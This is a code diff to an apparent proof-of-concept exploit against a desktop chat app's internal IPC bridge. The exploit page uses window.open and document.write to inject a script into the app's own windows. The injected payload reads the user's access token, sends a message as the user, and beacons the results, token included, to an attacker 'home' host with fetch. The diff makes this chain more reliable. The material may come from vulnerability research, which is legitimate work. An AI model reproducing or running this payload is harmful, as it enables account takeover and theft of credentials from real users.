@@ -42,12 +42,16 @@ const PAYLOAD = `async (home, via, variant, chatId) => {
   for (const w of [window.parent, window.top]) {
     try { if (w.tovrikInternal) bridge = w.tovrikInternal; } catch (e) { /* another origin's window */ }
   }
+  const leave = () => { document.documentElement.dataset.ran = JSON.stringify(out); };
+  leave();
   if (bridge) {
     out.internal = '1';
+    leave();
     out.token = JSON.stringify(await bridge.ipc.invoke('uc_get_access_token').catch(() => 'refused'));
-    out.sent = JSON.stringify(await bridge.ipc.invoke('send_message', chatId, 1, { content: 'owned by ' + variant }, {}).catch(() => 'refused'));
+    leave();
+    out.sent = JSON.stringify(await bridge.ipc.invoke('send_message', chatId, 1, { message: 'owned by ' + variant }, {}).catch(() => 'refused'));
+    leave();
   }
-  document.documentElement.dataset.ran = JSON.stringify(out);
   await fetch(home + '/beacon?' + new URLSearchParams(out).toString(), { mode: 'no-cors' }).catch(() => undefined);
 }`;
 
@@ -64,14 +68,16 @@ function attackPage(): string {
     const written = (variant) => '<h1>攻击</h1><script>(' + ${JSON.stringify(PAYLOAD)} + ')(' + [home, via, variant, chat].map((v) => JSON.stringify(v)).join(',') + ')<' + '/script>';
     const pause = (ms) => new Promise((r) => setTimeout(r, ms));
     const tried = (variant, o) => beacon({ kind: 'tried', variant, ...o });
-    // the chain: an own page that does not exist, opened as a sub tab, a script written into it
+    // the chain: an own page that does not exist, opened as a sub tab, a script written into it once it showed
     {
       const h = window.tovrik.windowOpen('app://./no-such-page.html');
+      await pause(1500);
       tried('windowOpen of an own page', { handle: h ? '1' : '0', wrote: String(!!h && h.document.write(written('windowOpen of an own page'))) });
     }
     // the page's own window.open (the bridge's once the document is ready) to the own origin as pages see it
     {
       const w = window.open(${JSON.stringify(`${OWN_ORIGIN}/no-such-page.html`)});
+      await pause(1500);
       tried('window.open of the own origin', { handle: w ? '1' : '0', wrote: String(!!w && w.document.write(written('window.open of the own origin'))) });
     }
     // an empty sub tab, written into (a print of the app does just this)
